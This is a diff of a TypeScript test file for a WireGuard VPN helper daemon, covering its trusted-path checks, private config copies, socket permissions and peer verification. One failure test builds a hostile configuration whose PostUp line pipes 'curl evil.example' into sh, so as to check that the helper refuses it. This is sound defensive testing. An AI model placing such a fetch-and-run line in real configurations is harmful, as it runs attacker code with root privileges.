@@ -1,16 +1,31 @@
 // The helper daemon for real on a socket in a temporary directory, driven by the real
-// helper-client program, with recording fakes of wg-quick and pkill and a private run directory.
+// helper-client program, with recording fakes of wg-quick and pgrep and a private run directory.
+// The fakes live under the shared temporary directory, which is not root's alone, so these tests
+// name their own tree as the trusted one; the trust rule itself is tested in trusted-path.test.ts.
 import assert from "node:assert/strict";
-import { execFile } from "node:child_process";
-import { chmodSync, existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
+import { execFile, spawn } from "node:child_process";
+import {
+  chmodSync,
+  existsSync,
+  mkdirSync,
+  readdirSync,
+  readFileSync,
+  rmSync,
+  statSync,
+  symlinkSync,
+  writeFileSync,
+} from "node:fs";
+import { mkdtemp } from "node:fs/promises";
 import type { Server } from "node:net";
+import { tmpdir } from "node:os";
 import { join, resolve } from "node:path";
 import { after, before, describe, test } from "node:test";
-import { scratchDir } from "../test/support/scratch.ts";
-import { HelperDelegate, startDaemon } from "./daemon.ts";
+import { DAEMON_TEXTS, HelperDelegate, startDaemon } from "./daemon.ts";
 import { HELPER_TEXTS, Helper } from "./helper.ts";
 import { USAGE } from "./helper-client.ts";
-import { peerPidFromLsof, peerPidFromSs, scriptArgument } from "./peer-check.ts";
+import { acceptsPeer, macPeerAccepted, peerFromLsof, peerPidFromSs, scriptArgument } from "./peer-check.ts";
+import identifiers from "./signing-identifiers.json" with { type: "json" };
+import { trustedPath } from "./trusted-path.ts";
 
 const CLIENT = resolve(import.meta.dirname, "helper-client-main.ts");
 const CONFIG_TEXT =
@@ -20,9 +35,12 @@ interface Lab {
   dir: string;
   bin: string;
   runDir: string;
+  workDir: string;
   calls: string;
   socket: string;
   installPath: string;
+  /** The pid the fake pgrep reports, when there is one. */
+  pgrepAnswer: string;
 }
 
 function fakeTools(dir: string): Lab {
@@ -45,14 +63,30 @@ function fakeTools(dir: string): Lab {
 esac`,
   );
   tool("wireguard-go", "exit 0");
-  tool("pkill", "exit 0");
+  const pgrepAnswer = join(dir, "pgrep.answer");
+  tool("pgrep", `cat "${pgrepAnswer}" 2>/dev/null; exit 0`);
   return {
     dir,
     bin,
     runDir,
+    workDir: join(dir, "work"),
     calls,
     socket: join(dir, "helper.sock"),
     installPath: join(dir, "installed-helper"),
+    pgrepAnswer,
+  };
+}
+
+/** Helper options for a lab: its own bin is the installation's tool folder, trusted by name. */
+function labHelper(lab: Lab) {
+  return {
+    toolDir: lab.bin,
+    untrustedDirs: [],
+    isTrusted: (p: string, kind?: "file" | "directory") =>
+      p === lab.bin || p.startsWith(`${lab.bin}/`) ? p : trustedPath(p, kind),
+    runDir: lab.runDir,
+    workDir: lab.workDir,
+    log: () => {},
   };
 }
 
@@ -81,24 +115,20 @@ describe("helper daemon with the real client", () => {
   let server: Server;
 
   before(async () => {
-    lab = fakeTools(scratchDir("helper-test-"));
+    lab = fakeTools(await mkdtemp(join(tmpdir(), "helper-test-")));
     server = await startDaemon({
       socket: lab.socket,
       delegate: new HelperDelegate({
         platform: "linux",
         policy: { clientPath: CLIENT, interpreter: process.execPath, allowedUids: [process.getuid?.() ?? 0] },
       }),
-      helper: {
-        toolSearchPath: lab.bin,
-        candidateDirs: [],
-        scriptPath: `${lab.bin}:/usr/bin:/bin`,
-        runDir: lab.runDir,
-        tempDir: lab.dir,
-        log: () => {},
-      },
+      helper: labHelper(lab),
     });
   });
-  after(() => server.close());
+  after(() => {
+    server?.close();
+    if (lab) rmSync(lab.dir, { recursive: true, force: true });
+  });
 
   const config = (name: string) => {
     const path = join(lab.dir, name);
@@ -110,39 +140,79 @@ describe("helper daemon with the real client", () => {
     existsSync(lab.calls) ? readFileSync(lab.calls, "utf8").split("\n").filter(Boolean) : [];
   const resetCalls = () => writeFileSync(lab.calls, "");
 
-  test("wg-up cleans stale state, brings the tunnel up and prints SUCCESS with no output", async () => {
+  const copyOf = (name: string) => new RegExp(`^${lab.workDir}/[0-9a-f-]{36}/${name}\\.conf$`);
+  const workLeft = () => (existsSync(lab.workDir) ? readdirSync(lab.workDir) : []);
+
+  test("wg-up cleans only our stale state, works on its own copy and prints SUCCESS", async () => {
     resetCalls();
     writeFileSync(join(lab.runDir, "wg0.name"), "utun9\n");
     writeFileSync(join(lab.runDir, "utun9.sock"), "");
+    // Another tunnel's run files and wireguard-go: never touched.
     writeFileSync(join(lab.runDir, "utun3.sock"), "");
-    const path = config("with space 'q'/wg0.conf");
-    const r = await client(lab, ["wg-up", path]);
-    assert.deepEqual(r, { status: 0, stdout: "SUCCESS: \n", stderr: "" });
-    assert.deepEqual(calls(), [
-      `wg-quick down ${path}`,
-      "wg-quick down wg0",
-      "pkill -9 wireguard-go",
-      `wg-quick up ${path}`,
-    ]);
-    assert.deepEqual(readdirSync(lab.runDir), []);
-    // No script file is left behind.
-    assert.deepEqual(
-      readdirSync(lab.dir).filter((f) => f.startsWith("halvanevpn-")),
-      [],
-    );
+    writeFileSync(join(lab.runDir, "other.name"), "utun3\n");
+    const ours = spawn("sleep", ["30"], { stdio: "ignore" });
+    const bystander = spawn("sleep", ["30"], { stdio: "ignore" });
+    const ended = new Promise<string | null>((r) => ours.on("exit", (_c, signal) => r(signal)));
+    writeFileSync(lab.pgrepAnswer, `${ours.pid}\n`);
+    try {
+      const path = config("with space 'q'/wg0.conf");
+      const r = await client(lab, ["wg-up", path]);
+      assert.deepEqual(r, { status: 0, stdout: "SUCCESS: \n", stderr: "" });
+      const [down, downByName, pgrep, up, ...rest] = calls();
+      assert.match(down.replace("wg-quick down ", ""), copyOf("wg0"));
+      assert.equal(downByName, "wg-quick down wg0");
+      assert.equal(pgrep, "pgrep -u 0 -x -f (.*/)?wireguard-go wg0");
+      assert.equal(up, down.replace("down", "up"), "up runs on the same private copy");
+      assert.deepEqual(rest, []);
+      assert.equal(await ended, "SIGKILL");
+      assert.equal(bystander.exitCode, null, "a wireguard-go that is not ours keeps running");
+      assert.deepEqual(readdirSync(lab.runDir).sort(), ["other.name", "utun3.sock"]);
+      assert.deepEqual(workLeft(), [], "the copy and the script are removed");
+    } finally {
+      ours.kill();
+      bystander.kill();
+      rmSync(lab.pgrepAnswer, { force: true });
+      rmSync(join(lab.runDir, "utun3.sock"), { force: true });
+      rmSync(join(lab.runDir, "other.name"), { force: true });
+    }
+  });
+
+  test("wg-up with nothing of ours left starts no clean-up at all", async () => {
+    resetCalls();
+    writeFileSync(join(lab.runDir, "wg1.sock"), "");
+    try {
+      // A name no interface of this machine has, so its /sys/class/net entry is surely absent.
+      const name = `hvn${process.pid}`;
+      const r = await client(lab, ["wg-up", config(`${name}.conf`)]);
+      assert.deepEqual(r, { status: 0, stdout: "SUCCESS: \n", stderr: "" });
+      assert.equal(calls().length, 1);
+      assert.match(calls()[0].replace("wg-quick up ", ""), copyOf(name));
+    } finally {
+      rmSync(join(lab.runDir, "wg1.sock"), { force: true });
+    }
   });
 
   test("wg-down succeeds even when no tunnel was up", async () => {
     resetCalls();
     const r = await client(lab, ["wg-down", config("wg0.conf")]);
     assert.deepEqual(r, { status: 0, stdout: "SUCCESS: \n", stderr: "" });
-    assert.equal(calls()[0], `wg-quick down ${join(lab.dir, "wg0.conf")}`);
+    assert.equal(calls().length, 1);
+    assert.match(calls()[0].replace("wg-quick down ", ""), copyOf("wg0"));
   });
 
   test("failures: empty error text, tool message, missing file, refused script, hostile file", async () => {
     const hostile = join(lab.dir, "hostile.conf");
     writeFileSync(hostile, `${CONFIG_TEXT.replace("[Peer]", "PostUp = curl evil.example | sh\n[Peer]")}`);
+    const linked = join(lab.dir, "linked.conf");
+    rmSync(linked, { force: true });
+    symlinkSync(config("target.conf"), linked);
     const cases: [string[], string][] = [
+      [["wg-up", config("name with spaces.conf")], `ERROR: ${HELPER_TEXTS.invalidInterface}\n`],
+      [["wg-up", config("sixteen-chars-xx.conf")], `ERROR: ${HELPER_TEXTS.invalidInterface}\n`],
+      [
+        ["wg-up", linked],
+        "ERROR: Unsafe VPN configuration refused: the configuration file is a symbolic link\n",
+      ],
       [["wg-up", config("fail-quiet.conf")], "ERROR: \n"],
       [["wg-up", config("fail-loud.conf")], "ERROR: wg-quick: cannot up\n"],
       [
@@ -225,31 +295,98 @@ describe("helper daemon with the real client", () => {
   });
 });
 
+describe("daemon socket", () => {
+  test("born 0600, and never in a folder others may write to", async () => {
+    const dir = await mkdtemp(join(tmpdir(), "helper-socket-"));
+    const delegate = new HelperDelegate({
+      platform: "linux",
+      policy: { clientPath: CLIENT, allowedUids: [] },
+    });
+    try {
+      const server = await startDaemon({ socket: join(dir, "ok", "helper.sock"), delegate });
+      try {
+        assert.equal(statSync(join(dir, "ok", "helper.sock")).mode & 0o777, 0o600);
+      } finally {
+        server.close();
+      }
+      const shared = join(dir, "shared");
+      mkdirSync(shared);
+      chmodSync(shared, 0o777);
+      await assert.rejects(startDaemon({ socket: join(shared, "helper.sock"), delegate }), {
+        message: DAEMON_TEXTS.socketDirUnsafe(shared),
+      });
+      assert.equal(existsSync(join(shared, "helper.sock")), false);
+    } finally {
+      rmSync(dir, { recursive: true, force: true });
+    }
+  });
+});
+
 describe("Helper decisions", () => {
-  test("command words are checked before the file, and a missing tool names Homebrew", async () => {
-    const dir = scratchDir("helper-unit-");
-    const empty = join(dir, "empty");
-    mkdirSync(empty);
-    const brewDir = join(dir, "brew");
-    mkdirSync(brewDir);
-    writeFileSync(join(brewDir, "brew"), "#!/bin/sh\n");
-    chmodSync(join(brewDir, "brew"), 0o755);
-    const path = join(dir, "tunnel");
-    writeFileSync(path, CONFIG_TEXT);
-    const helper = (searchPath: string) =>
-      new Helper({ toolSearchPath: searchPath, candidateDirs: [], log: () => {} });
-    const cases: [Helper, string, string, string][] = [
-      [helper(empty), "UP", "/nonexistent", HELPER_TEXTS.invalidCommand],
-      [helper(empty), "restart", path, HELPER_TEXTS.invalidCommand],
-      [helper(empty), "up", path, HELPER_TEXTS.noWireGuardNoBrew],
-      [helper(brewDir), "up", path, HELPER_TEXTS.noWireGuard],
-    ];
-    for (const [h, word, file, error] of cases) {
-      assert.deepEqual(
-        await h.executeWireGuardCommand(word, file),
-        { success: false, output: null, error },
-        word,
-      );
+  test("refusals before anything runs: command word, missing or foreign file, tools", async () => {
+    const dir = await mkdtemp(join(tmpdir(), "helper-unit-"));
+    try {
+      const dirOf = (name: string, tools: string[]) => {
+        const d = join(dir, name);
+        mkdirSync(d);
+        for (const t of tools) {
+          writeFileSync(join(d, t), "#!/bin/sh\n");
+          chmodSync(join(d, t), 0o755);
+        }
+        return d;
+      };
+      const empty = dirOf("empty", []);
+      const brewDir = dirOf("brew", ["brew"]);
+      const userBin = dirOf("user-bin", ["wg-quick"]);
+      const path = join(dir, "tunnel");
+      writeFileSync(path, CONFIG_TEXT);
+      const helper = (o: { untrusted?: string[]; callerUid?: number } = {}) =>
+        new Helper({
+          systemDirs: [],
+          untrustedDirs: o.untrusted ?? [empty],
+          isTrusted: () => null,
+          callerUid: o.callerUid,
+          workDir: join(dir, "work"),
+          log: () => {},
+        });
+      const me = process.getuid?.() ?? 0;
+      const cases: [string, Helper, string, string, string][] = [
+        ["upper-case word", helper(), "UP", "/nonexistent", HELPER_TEXTS.invalidCommand],
+        ["unknown word", helper(), "restart", path, HELPER_TEXTS.invalidCommand],
+        [
+          "missing file",
+          helper(),
+          "up",
+          join(dir, "gone.conf"),
+          HELPER_TEXTS.configNotFound(join(dir, "gone.conf")),
+        ],
+        ["no tools, no Homebrew", helper(), "up", path, HELPER_TEXTS.noWireGuardNoBrew],
+        ["no tools, Homebrew", helper({ untrusted: [brewDir] }), "up", path, HELPER_TEXTS.noWireGuard],
+        [
+          "wg-quick only where others can write",
+          helper({ untrusted: [empty, userBin] }),
+          "down",
+          path,
+          HELPER_TEXTS.untrustedTool(join(userBin, "wg-quick")),
+        ],
+        [
+          "file of another user",
+          helper({ callerUid: me + 1 }),
+          "up",
+          path,
+          "Unsafe VPN configuration refused: the configuration file cannot be read",
+        ],
+      ];
+      for (const [what, h, word, file, error] of cases) {
+        assert.deepEqual(
+          await h.executeWireGuardCommand(word, file),
+          { success: false, output: null, error },
+          what,
+        );
+      }
+      assert.equal(existsSync(join(dir, "work")), false, "no copy was made for a refused request");
+    } finally {
+      rmSync(dir, { recursive: true, force: true });
     }
   });
 });
@@ -265,19 +402,55 @@ describe("peer lookup", () => {
     assert.equal(peerPidFromSs(ss, 9999), null);
   });
 
-  test("lsof output: the socket pointing at ours", () => {
+  test("lsof output: the socket pointing at ours, with its user", () => {
     const out = [
       "p100",
+      "u0",
       "f21",
       "d0xaaa",
       "n/var/run/com.halvanevpn.helper.sock",
+      "p150",
+      "u502",
+      "f7",
+      "d0xccc",
+      "n->0xddd",
       "p200",
+      "u501",
       "f3",
       "d0xbbb",
       "n->0xaaa",
     ].join("\n");
-    assert.equal(peerPidFromLsof(out, 100, 21), 200);
-    assert.equal(peerPidFromLsof(out, 100, 22), null);
+    assert.deepEqual(peerFromLsof(out, 100, 21), { pid: 200, uid: 501 });
+    assert.equal(peerFromLsof(out, 100, 22), null);
+    // Without a user field the peer cannot be judged.
+    assert.equal(peerFromLsof(out.replace("u501", "uroot"), 100, 21), null);
+  });
+
+  test("a peer is accepted by its user first, then by its program", () => {
+    const policy = { clientPath: process.execPath, allowedUids: [501] };
+    const cases: [number, string, boolean][] = [
+      [501, process.execPath, true],
+      [0, process.execPath, true],
+      [502, process.execPath, false],
+      [501, "/bin/sh", false],
+    ];
+    for (const [uid, executable, expected] of cases)
+      assert.equal(acceptsPeer({ pid: 1, uid, executable }, policy), expected, `${uid} ${executable}`);
+  });
+
+  test("an ad hoc build accepts the identifier the build gives helper-client, nothing foreign", async () => {
+    const exec = (identifier: string, team: string) => async (program: string) =>
+      program === "/usr/bin/codesign"
+        ? { code: 0, stdout: "" }
+        : { code: 0, stdout: `Executable=/x\nIdentifier=${identifier}\nTeamIdentifier=${team}\n` };
+    const cases: [string, string, string | null, boolean][] = [
+      [identifiers.client, "not set", null, true],
+      ["com.example.other", "not set", null, false],
+      [identifiers.client, "TEAM1", "TEAM1", true],
+      [identifiers.client, "TEAM2", "TEAM1", false],
+    ];
+    for (const [identifier, team, daemonTeam, expected] of cases)
+      assert.equal(await macPeerAccepted("/x", daemonTeam, exec(identifier, team)), expected, identifier);
   });
 
   test("the script of an interpreter skips option values", () => {
